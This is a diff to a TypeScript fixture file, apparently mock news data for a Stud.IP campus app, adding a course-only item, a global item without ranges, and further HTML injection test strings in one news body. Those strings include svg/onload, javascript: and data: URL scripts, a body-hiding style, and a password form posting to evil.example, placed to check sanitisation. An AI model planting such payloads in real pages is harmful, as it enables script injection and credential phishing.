@@ -138,8 +138,14 @@ export interface NewsRec {
   commentsAllowed: boolean;
   authorId: string;
   ranges: Linkage[];
-  /** Listed by `studip/news` (visible global news) or by `news` (written by this user). */
-  listedIn: 'global' | { writtenBy: string };
+  /** Sent without a "ranges" relationship at all (the app then counts it as global news). */
+  noRangesRelationship?: boolean;
+  /**
+   * Listed by `studip/news` (visible global news), by `news` (written by this user), or only by
+   * `courses/{id}/news` of the courses in its ranges ('course', as newer servers do). Every
+   * news item is also listed by `courses/{id}/news` of each course in its ranges.
+   */
+  listedIn: 'global' | { writtenBy: string } | 'course';
 }
 
 export interface ScheduleEntryRec {
@@ -841,7 +847,15 @@ function makeNews(today: Day, course: (k: string) => CourseRec): NewsRec[] {
         'Fragen an <a href="mailto:studienbuero@uni-velmora.example">das Studienbüro</a> ' +
         'oder <a href="tel:+49941123456">telefonisch</a>.</p>' +
         '<p><a href="javascript:alert(1)">Gewinnspiel</a></p>' +
-        '<img src="x" onerror="alert(\'xss\')"><script>alert("xss")</script>',
+        '<img src="x" onerror="alert(\'xss\')"><script>alert("xss")</script>' +
+        // More injection attempts; each would set the page's flag if it ever ran.
+        '<svg onload="window.__velmoraInjected=1"></svg>' +
+        '<iframe src="javascript:window.__velmoraInjected=2"></iframe>' +
+        '<p><a href="data:text/html,<script>window.__velmoraInjected=3</script>">Bildergalerie</a> ' +
+        '<a href="#" onclick="window.__velmoraInjected=4">Mehr</a></p>' +
+        '<style>body{display:none}</style>' +
+        '<form action="https://evil.example/"><input name="pw"><button>Senden</button></form>' +
+        '<p><img src="https://cdn.uni-velmora.example/campusplan.png" alt="Campusplan"></p>',
       mkdate: d(-3),
       chdate: d(-3),
       publicationStart: d(-3),
@@ -919,6 +933,37 @@ function makeNews(today: Day, course: (k: string) => CourseRec): NewsRec[] {
       authorId: DEMO_USER_ID,
       ranges: [{ type: 'courses', id: course('tutorium').id }],
       listedIn: { writtenBy: DEMO_USER_ID },
+    },
+    {
+      // Only in the course's own news, as servers from 5.5 on list course news; plain text.
+      id: hexId('news:dbs'),
+      title: 'Probeklausur Datenbanksysteme',
+      content:
+        'Die Probeklausur steht bereit:\nhttps://www.uni-velmora.example/dbs/probeklausur\n' +
+        'Fragen bitte an dbs-team@uni-velmora.example.',
+      mkdate: d(-1, 15),
+      chdate: d(-1, 15),
+      publicationStart: d(-1, 15),
+      publicationEnd: d(20),
+      commentsAllowed: false,
+      authorId: LECTURER_ID,
+      ranges: [{ type: 'courses', id: course('dbs').id }],
+      listedIn: 'course',
+    },
+    {
+      // A global news item sent without its "ranges" relationship.
+      id: hexId('news:bibliothek'),
+      title: 'Bibliothek: längere Öffnungszeiten',
+      content: '<!--HTML--><p>Die Bibliothek hat in der Prüfungszeit bis 24 Uhr geöffnet.</p>',
+      mkdate: d(-4, 12),
+      chdate: d(-4, 12),
+      publicationStart: d(-4, 12),
+      publicationEnd: d(40),
+      commentsAllowed: false,
+      authorId: ADMIN_ID,
+      ranges: [global],
+      noRangesRelationship: true,
+      listedIn: 'global',
     },
   ];
   return out;
